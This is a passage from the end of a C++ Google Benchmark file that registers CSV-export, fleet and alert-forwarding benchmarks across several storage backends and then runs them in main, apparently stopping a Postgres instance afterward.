BENCHMARK(BM_ExportCsv)->ArgName("store")->Arg(0)->Arg(1)->Iterations(1)->UseRealTime()->Unit(benchmark::kMillisecond);
BENCHMARK(BM_Fleet)->ArgName("store")->Arg(0)->Arg(1)->Arg(2)->Iterations(1)->UseRealTime()->Unit(benchmark::kSecond);
BENCHMARK(BM_AlertForwarding)->ArgName("store")->Arg(0)->Arg(1)->Iterations(1)->UseRealTime()->Unit(benchmark::kMillisecond);

}  // namespace

int main(int argc, char** argv) {
  benchmark::Initialize(&argc, argv);
  if (benchmark::ReportUnrecognizedArguments(argc, argv)) return 1;
  benchmark::RunSpecifiedBenchmarks();
  benchmark::Shutdown();
  StopPg();
  return 0;
}
